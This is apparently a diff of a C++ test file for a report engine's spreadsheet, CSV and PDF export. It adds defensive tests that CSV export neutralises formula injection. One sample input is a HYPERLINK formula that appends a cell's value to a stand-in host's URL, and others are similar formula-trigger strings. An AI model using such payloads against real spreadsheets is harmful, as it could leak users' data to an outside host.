@@ -4,6 +4,8 @@
 // document information; what a failed export leaves; memory over 100,000 rows.
 #include <gtest/gtest.h>
 #include <malloc.h>
+#include <pwd.h>
+#include <unistd.h>
 
 #include <algorithm>
 #include <cmath>
@@ -12,6 +14,7 @@
 
 #include "data/date_time.h"
 #include "engine/engine_test_support.h"
+#include "report/engine/csv_values.h"
 #include "report/engine/print_progress.h"
 #include "report/engine/report_printer.h"
 #include "report/engine/xlsx_number_format.h"
@@ -27,6 +30,7 @@ using namespace zorv::testing;
 
 std::string Cell(char column, int row) { return std::string(1, column) + std::to_string(row); }
 
+// An amount as the page prints it ("#,##0.00").
 std::string AmountText(int n) {
   const int a = n * 10;
   return a >= 1000 ? Format("%d,%03d.25", a / 1000, a % 1000) : Format("%d.25", a);
@@ -72,6 +76,13 @@ TEST_F(ExportTest, WorkbookHoldsTitleHeadingsRowsAndTotalsWithNumbersAndDatesAsS
   PrintTo("XLSX", xlsx);
   const TXlsxSheet sheet = ReadXlsx(xlsx);
   EXPECT_EQ(sheet.Title, "rptOrders");
+  // The headings stay in view over the rows and filter them; every column is as wide as its
+  // widest text.
+  EXPECT_EQ(sheet.Freeze, "A3");
+  EXPECT_EQ(sheet.Filter, Format("A2:F%d", kRows + 3));
+  EXPECT_EQ(sheet.Widths.size(), 6u);
+  EXPECT_GE(sheet.Widths.at("B"), 12);  // "Customer 120"
+  EXPECT_GE(sheet.Widths.at("F"), 10);  // a date
 
   const TXlsxCell* title = sheet.Find("A1");
   ASSERT_NE(title, nullptr);
@@ -194,9 +205,11 @@ TEST_F(ExportTest, WorkbookHoldsGroupHeadersAndFootersAsRowsOfTheirOwn) {
 }
 
 // Orders with their lines printed by a subreport in the order's detail band: after each order's
-// row, the lines' headings, a row per line and the lines' total, one column further right and
-// in the sheet's outline; an order without lines keeps the headings and a zero total. The CSV
-// keeps the orders alone.
+// row, the lines' headings, a row per line and the lines' total, in the sheet's outline. The
+// lines' fields have columns of their own right of the orders' (a column holds one field, so
+// the lines' quantities are not summed with the orders'), named in the heading row by the
+// subreport's title or by the field; the lines' total stands in the amounts' column. An order
+// without lines keeps the headings and a zero total. The CSV keeps the orders alone.
 TEST_F(ExportTest, WorkbookHoldsEachOrderFollowedByItsSubreportsRows) {
   constexpr int kOrders = 6;
   Build(Format("select * from orders where id <= %d order by id", kOrders));
@@ -283,26 +296,33 @@ TEST_F(ExportTest, WorkbookHoldsEachOrderFollowedByItsSubreportsRows) {
     auto found = sheet.OutlineLevels.find(row);
     return found == sheet.OutlineLevels.end() ? 0 : found->second;
   };
+  // The heading row: the orders' headings, then the lines' columns.
+  const char* headings[] = {"编号", "客户",         "城市", "金额",       "数量",
+                            "日期", "品名 Product", "qty",  "金额 Amount"};
+  for (int c = 0; c < 9; ++c) expect_text(Cell(static_cast<char>('A' + c), 2), headings[c], true);
+  EXPECT_EQ(sheet.Find("J2"), nullptr);
   int row = 3;  // under the title and the headings
   for (int n = 1; n <= kOrders; ++n) {
     SCOPED_TRACE(n);
     expect_number(Cell('A', row), n, "");
+    EXPECT_EQ(sheet.Find(Cell('G', row)), nullptr);
     EXPECT_EQ(outline_level(row), 0);
     ++row;
-    expect_text(Cell('B', row), "品名 Product", true);
-    expect_text(Cell('D', row), "金额 Amount", false);
+    expect_text(Cell('G', row), "品名 Product", true);
+    expect_text(Cell('I', row), "金额 Amount", false);
     EXPECT_EQ(sheet.Find(Cell('A', row)), nullptr);
     EXPECT_EQ(outline_level(row++), 1);
     double total = 0;
     for (int l = 1; l <= n % 4; ++l) {
-      expect_text(Cell('B', row), Format("Item %d-%d", n, l), false);
-      expect_number(Cell('C', row), l, "");
-      expect_number(Cell('D', row), n * 100 + l + 0.5, "#,##0.00");
+      expect_text(Cell('G', row), Format("Item %d-%d", n, l), false);
+      expect_number(Cell('H', row), l, "");
+      expect_number(Cell('I', row), n * 100 + l + 0.5, "#,##0.00");
+      for (char c = 'A'; c <= 'F'; ++c) EXPECT_EQ(sheet.Find(Cell(c, row)), nullptr) << c;
       EXPECT_EQ(outline_level(row++), 1);
       total += n * 100 + l + 0.5;
     }
-    expect_text(Cell('B', row), "小计 Lines", true);
-    expect_number(Cell('D', row), total, "");
+    expect_text(Cell('G', row), "小计 Lines", true);
+    expect_number(Cell('I', row), total, "");
     EXPECT_EQ(outline_level(row++), 1);
   }
   expect_text(Cell('D', row), "合计 Total", true);
@@ -315,6 +335,8 @@ TEST_F(ExportTest, WorkbookHoldsEachOrderFollowedByItsSubreportsRows) {
   for (int n = 1; n <= kOrders; ++n) EXPECT_EQ(rows[static_cast<size_t>(n)][0], std::to_string(n));
 }
 
+// Values as data: numbers with a '.' and no thousands separator (the page prints "1,010.25"),
+// dates ISO (the page prints "2024/02/02").
 TEST_F(ExportTest, CsvHoldsHeadingsAndDetailRowsOnlyQuotedForARealReader) {
   // Row 3's customer holds a comma, quotes and a line break.
   Build(Utf8ToGbk(
@@ -331,13 +353,66 @@ TEST_F(ExportTest, CsvHoldsHeadingsAndDetailRowsOnlyQuotedForARealReader) {
         n == 3 ? "A, \"quoted\"\n第二行" : GbkToUtf8(OrdersDb::RowCustomer(n));
     EXPECT_EQ(rows[static_cast<size_t>(n)],
               (std::vector<std::string>{std::to_string(n), customer, Format("City %d", n % 13),
-                                        AmountText(n), std::to_string(n % 100),
-                                        Format("2024/%02d/%02d", n % 12 + 1, n % 28 + 1)}));
+                                        Format("%d.25", n * 10), std::to_string(n % 100),
+                                        Format("2024-%02d-%02d", n % 12 + 1, n % 28 + 1)}));
   }
   // RFC 4180 records: CR LF after each, the raw bytes UTF-8 with no byte order mark.
   const std::string raw = FileBytes(csv);
   EXPECT_TRUE(raw.starts_with("编号,客户,城市,金额,数量,日期\r\n")) << raw.substr(0, 60);
-  EXPECT_NE(raw.find("\r\n1,Customer 1,City 1,10.25,1,2024/02/02\r\n"), std::string::npos);
+  EXPECT_NE(raw.find("\r\n1,Customer 1,City 1,10.25,1,2024-02-02\r\n"), std::string::npos);
+  EXPECT_NE(raw.find("\r\n101,Customer 101,City 10,1010.25,1,2024-06-18\r\n"), std::string::npos);
+}
+
+// A text a spreadsheet program would run as a formula (a customer named "=HYPERLINK(...)")
+// begins with an apostrophe, which shows it as text; plain numbers stay as they are. The
+// report's CsvRawCells keeps every text as printed, for programs that read the data;
+// CsvByteOrderMark begins the file with UTF-8's byte order mark.
+TEST_F(ExportTest, CsvTextsThatWouldRunAsFormulasBeginWithAnApostrophe) {
+  const struct {
+    const char* Printed;
+    const char* Written;
+  } cases[] = {
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
+       "'=HYPERLINK(\"http://x.example/?\"&A1,\"click\")"},
+      {"+1+2", "'+1+2"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+      {"\tTab", "'\tTab"},
+      {"\rReturn", "'\rReturn"},
+      {"-12.5", "-12.5"},
+      {"+3", "+3"},
+      {"1e5", "1e5"},
+      {"a=b", "a=b"},
+  };
+  std::string when;
+  for (size_t i = 0; i < std::size(cases); ++i) {
+    std::string literal = cases[i].Printed;
+    for (size_t at = literal.find('\''); at != std::string::npos; at = literal.find('\'', at + 2)) {
+      literal.insert(at, 1, '\'');
+    }
+    when += Format(" when %zu then '", i + 1) + literal + "'";
+  }
+  Build("select id, case id" + when +
+        " else customer end as customer, city, amount, qty, ordered from orders order by id");
+  const std::string csv = dir_ / "formulas.csv";
+  PrintTo("CSV", csv);
+  std::vector<std::vector<std::string>> rows = ReadCsv(csv);
+  ASSERT_EQ(rows.size(), static_cast<size_t>(kRows + 1));
+  for (size_t i = 0; i < std::size(cases); ++i) {
+    EXPECT_EQ(rows[i + 1][1], cases[i].Written) << cases[i].Printed;
+  }
+  EXPECT_FALSE(FileBytes(csv).starts_with("\xEF\xBB\xBF"));
+
+  report_->SetCsvRawCells(true);
+  report_->SetCsvByteOrderMark(true);
+  PrintTo("CSV", csv);
+  rows = ReadCsv(csv);
+  ASSERT_EQ(rows.size(), static_cast<size_t>(kRows + 1));
+  EXPECT_EQ(rows[0][0], "编号");  // the reader takes the mark for what it is
+  for (size_t i = 0; i < std::size(cases); ++i) {
+    EXPECT_EQ(rows[i + 1][1], cases[i].Printed) << cases[i].Printed;
+  }
+  EXPECT_TRUE(FileBytes(csv).starts_with("\xEF\xBB\xBF编号,"));
 }
 
 TEST_F(ExportTest, HtmlShowsThePagesTextsInChromium) {
@@ -374,9 +449,13 @@ TEST_F(ExportTest, HtmlShowsThePagesTextsInChromium) {
   EXPECT_GT(std::filesystem::file_size(png), 20000u);  // a page of text, not a blank
 }
 
-TEST_F(ExportTest, PdfCarriesTheReportNameAsTitleAndTheLibraryAsCreator) {
+// The document information: the stored name as the title, the report's Author (else the user
+// the process runs as) and Subject (else its UserName), the library as the PDF's creator; a
+// workbook names the author as its creator.
+TEST_F(ExportTest, PdfAndWorkbookCarryTitleAuthorAndSubject) {
   Build();
   report_->Template().DatabaseSettings().SetName(Utf8ToGbk("订单清单"));
+  report_->SetUserName("Orders of the year");
   const std::string file = dir_ / "file.pdf";
   PrintTo("PDF", file);
   const std::string previewed = dir_ / "preview.pdf";
@@ -386,12 +465,31 @@ TEST_F(ExportTest, PdfCarriesTheReportNameAsTitleAndTheLibraryAsCreator) {
   Application().SetPreviewOutput(out);
   report_->SetDeviceType("Screen");
   report_->Print();
+  const passwd* account = getpwuid(geteuid());
+  ASSERT_NE(account, nullptr);
+  const std::string user = account->pw_name;
   for (const std::string& pdf : {file, previewed}) {
     SCOPED_TRACE(pdf);
     const std::string info = RunTool("pdfinfo " + Quote(pdf));
     EXPECT_NE(info.find("Title:           订单清单\n"), std::string::npos) << info;
+    EXPECT_NE(info.find("Author:          " + user + "\n"), std::string::npos) << info;
+    EXPECT_NE(info.find("Subject:         Orders of the year\n"), std::string::npos) << info;
     EXPECT_NE(info.find("Creator:         ZorvMgr\n"), std::string::npos) << info;
   }
+
+  report_->SetAuthor(Utf8ToGbk("财务部 Accounts"));
+  report_->SetSubject(Utf8ToGbk("年度订单 Orders 2024"));
+  report_->SetDeviceType("PDF");
+  PrintTo("PDF", file);
+  const std::string info = RunTool("pdfinfo " + Quote(file));
+  EXPECT_NE(info.find("Author:          财务部 Accounts\n"), std::string::npos) << info;
+  EXPECT_NE(info.find("Subject:         年度订单 Orders 2024\n"), std::string::npos) << info;
+  const std::string xlsx = dir_ / "orders.xlsx";
+  PrintTo("XLSX", xlsx);
+  const TXlsxSheet sheet = ReadXlsx(xlsx);
+  EXPECT_EQ(sheet.Title, "订单清单");
+  EXPECT_EQ(sheet.Creator, "财务部 Accounts");
+  EXPECT_EQ(sheet.Subject, "年度订单 Orders 2024");
 }
 
 // A print that fails after the job began leaves the earlier file as it was and no temporary
@@ -465,6 +563,36 @@ TEST(ExportMemoryTest, HundredThousandRowsToXlsxAndCsvInFlatMemory) {
       EXPECT_NE(ReadXlsx(dir / "big.XLSX").Find(Cell('F', kRows + 2)), nullptr);
     }
   }
+}
+
+// Numbers keep the decimals the page shows and lose the rest of the display format (separators,
+// currency, sections); dates are ISO.
+TEST(CsvValuesTest, NumbersAndDatesAreWrittenAsData) {
+  const struct {
+    double Value;
+    const char* Format;
+    const char* Text;
+  } numbers[] = {
+      {6344.4, "#,##0.00", "6344.40"},
+      {1234567.891, "#,##0.00", "1234567.89"},
+      {-3.5, "0.0;(0.0);-", "-3.5"},
+      {0, "0.0;(0.0);-", "0.0"},
+      {-0.004, "0.00", "0.00"},
+      {2.675, "'¥'#,##0.00 \"元\"", "2.68"},  // rounded half away from zero, as printed
+      {1234.5, "#,##0", "1235"},
+      {1.5, "0.##", "1.5"},
+      {0.1 + 0.2, "", "0.3"},
+      {42, "", "42"},
+      {25, "0%", "25"},
+  };
+  for (const auto& c : numbers) {
+    EXPECT_EQ(CsvNumberText(c.Value, c.Format), c.Text) << c.Value << " " << c.Format;
+  }
+  EXPECT_EQ(CsvDateText(EncodeDate(2024, 2, 29), TppCellKind::ckDate), "2024-02-29");
+  EXPECT_EQ(CsvDateText(EncodeDate(2024, 2, 29), TppCellKind::ckDateTime), "2024-02-29");
+  const double evening = EncodeDate(2024, 2, 29) + EncodeTime(18, 5, 9, 0);
+  EXPECT_EQ(CsvDateText(evening, TppCellKind::ckDateTime), "2024-02-29 18:05:09");
+  EXPECT_EQ(CsvDateText(EncodeTime(18, 5, 9, 0), TppCellKind::ckTime), "18:05:09");
 }
 
 TEST(XlsxNumberFormatTest, DisplayFormatsBecomeSpreadsheetFormats) {
